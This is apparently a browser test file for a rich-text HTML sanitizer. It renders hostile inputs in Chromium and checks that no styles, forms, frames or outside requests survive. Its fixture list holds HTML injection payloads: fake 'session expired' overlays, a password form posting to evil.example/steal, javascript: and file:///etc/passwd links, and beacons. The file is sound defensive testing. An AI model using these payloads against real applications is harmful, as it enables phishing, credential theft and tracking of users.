// The rich-text sanitizer in a real browser: every attacking text is rendered into a page, which
// must be left with no style of the text's own, nothing the text could type into or navigate with,
// and no request to anywhere. src/ui/html.ts is bundled as it stands and run in Chromium.
import type { Page } from 'playwright-core';
import { build } from 'vite';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { launchBrowser } from './harness';
import { ROOT } from '../sandbox/app';
import { PAYLOADS, STYLING_PAYLOADS } from '../sandbox/hostile';

const ORIGIN = 'http://127.0.0.1:4173';
const API = 'https://api.brenvik.example';

// what attacking texts tried: restyle or hide the app, lay a fake screen over it, call a host out,
// take input, or navigate the frame away
const HOSTILE: [string, string][] = [
  [
    'a thread message with a style sheet, a beacon and a full-screen link',
    'Hola <style>ion-footer,ion-button{display:none!important} ion-app{filter:hue-rotate(180deg)}</style>' +
      `<img src="${ORIGIN.replace('4173', '9')}/beacon">` +
      '<a style="position:fixed;inset:0;z-index:99999;background:#fff" href="#/open/side-menu.profile">Sesion expirada, toque aqui</a>',
  ],
  ['a style sheet in a dictionary text', 'Cargando <style>*{visibility:hidden}</style>'],
  ['an inline full-screen box', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh">x</div>'],
  [
    'app classes and ids',
    '<span class="ion-page my-alert ion-hide" id="app">x</span><p class="overlay-hidden">y</p>',
  ],
  [
    'a style sheet inside SVG and MathML',
    '<svg><style>*{color:red}</style></svg><math><style>*{x:y}</style></math>',
  ],
  [
    'a linked style sheet, a refresh and a base',
    '<link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
  ],
  [
    'a form with a field and a button',
    '<form action="https://evil.example/steal"><input name="password"><button formaction="https://evil.example">Enviar</button></form>',
  ],
  [
    'frames and embeds',
    '<iframe src="https://evil.example"></iframe><object data="https://evil.example/o"></object><embed src="https://evil.example/e">',
  ],
  [
    'outside pictures in every attribute',
    '<img srcset="https://evil.example/a.png 1x"><video poster="https://evil.example/p.png"></video><table background="https://evil.example/b.png"><tr><td>t</td></tr></table><img src="//evil.example/c.png"><img src="https://cdn.evil.example/x.png" alt="x">',
  ],
  [
    'links that are no web address',
    '<a href="javascript:alert(1)">a</a><a href="data:text/html,x">b</a><a href="/v400/logout">c</a><a href="file:///etc/passwd">d</a>',
  ],
  ['a link that targets the top frame', '<a href="https://evil.example/login" target="_top">Iniciar</a>'],
  ['the hostile seed payloads', [...PAYLOADS.slice(0, -1), ...STYLING_PAYLOADS, PAYLOADS.at(-1)].join(' ')],
];

const MARKS = ['B', 'STRONG', 'I', 'EM', 'U', 'BR', 'P', 'SPAN', 'UL', 'OL', 'LI', 'A', 'IMG'];

let bundle = '';
let browser: Awaited<ReturnType<typeof launchBrowser>>;
let page: Page;
let requests: string[] = [];
let renders = 0;

beforeAll(async () => {
  const [out] = [
    await build({
      root: ROOT,
      configFile: false,
      logLevel: 'silent',
      build: {
        write: false,
        minify: false,
        lib: { entry: 'src/ui/html.ts', formats: ['iife'], name: 'Rich' },
      },
    }),
  ].flat() as { output: { code: string }[] }[];
  bundle = out.output[0].code;
  browser = await launchBrowser();
  page = await (await browser.newContext()).newPage();
  await page.route('**/*', (route) => {
    const url = route.request().url();
    if (url === `${ORIGIN}/index.html`)
      return route.fulfill({
        contentType: 'text/html',
        body: '<!doctype html><body><footer>app</footer></body>',
      });
    requests.push(url);
    return route.fulfill({ status: 204 });
  });
  await page.goto(`${ORIGIN}/index.html`);
  await page.addScriptTag({ content: bundle });
  await page.evaluate((api) => {
    const w = window as unknown as { Rich: { allowRichImagesFrom(a: string[], page: string): void } };
    w.Rich.allowRichImagesFrom([api], document.baseURI);
  }, API);
});
afterAll(() => browser?.close());

/** Renders `html` into a fresh box of the page; then, once a request of the page's own is seen, what was asked for. */
async function render(html: string) {
  requests = [];
  const sentinel = `/sentinel-${++renders}.png`;
  const shape = await page.evaluate(
    ([html, marks, sentinel]) => {
      const w = window as unknown as { Rich: { renderRich(t: Element, h: string): void } };
      document.querySelectorAll('.box').forEach((b) => b.remove());
      const box = document.createElement('div');
      box.className = 'box';
      document.body.append(box);
      w.Rich.renderRich(box, html);
      const all = [...box.querySelectorAll('*')];
      const footer = getComputedStyle(document.querySelector('footer')!);
      // a request of the page's own, after the box: the box's own requests were issued before it
      new Image().src = sentinel;
      return {
        styled: all
          .filter((e) =>
            ['style', 'class', 'id', 'target', 'srcset', 'poster', 'background', 'action', 'formaction'].some(
              (a) => e.hasAttribute(a),
            ),
          )
          .map((e) => e.outerHTML.slice(0, 60)),
        others: all.map((e) => e.tagName).filter((t) => !marks.includes(t)),
        sheets: document.styleSheets.length,
        footerShown: footer.display !== 'none' && footer.visibility !== 'hidden',
        images: all.filter((e) => e.tagName === 'IMG').map((e) => (e as HTMLImageElement).src),
        links: all.filter((e) => e.hasAttribute('href')).map((e) => e.getAttribute('href')!),
        text: box.textContent ?? '',
      };
    },
    [html, MARKS, sentinel] as const,
  );
  await expect.poll(() => requests.some((r) => r.endsWith(sentinel))).toBe(true);
  return { ...shape, requests: requests.filter((r) => !r.endsWith(sentinel)) };
}

describe('rich text in a browser', () => {
  it.each(HOSTILE)('%s: no style, no input, no outside picture, nothing fetched', async (_, html) => {
    const shown = await render(html);
    expect(shown.styled).toEqual([]);
    expect(shown.others).toEqual([]);
    expect(shown.sheets).toBe(0);
    expect(shown.footerShown).toBe(true);
    expect(shown.images).toEqual([]);
    for (const href of shown.links) expect(href).toMatch(/^(https?:\/\/|#\/)/);
    expect(shown.requests).toEqual([]);
  });

  it('keeps the marks, web links, own-screen links and the API own pictures', async () => {
    const shown = await render(
      '<b>1</b><strong>2</strong><i>3</i><em>4</em><br><ul><li>5</li></ul><ol><li>6</li></ol>' +
        '<a href="https://brenvik.example/ayuda">7</a><a href="#/open/side-menu.profile">8</a>' +
        `<img src="${API}/v400/uploads/3.jpg" alt="9"><img src="/img/logo.svg">`,
    );
    expect(shown.others).toEqual([]);
    expect(shown.text).toBe('12345678');
    expect(shown.links).toEqual(['https://brenvik.example/ayuda', '#/open/side-menu.profile']);
    // a picture of the app's own host is no upload: it goes like any other host's
    expect(shown.images).toEqual([`${API}/v400/uploads/3.jpg`]);
    expect(shown.requests).toEqual([`${API}/v400/uploads/3.jpg`]);
  });
});
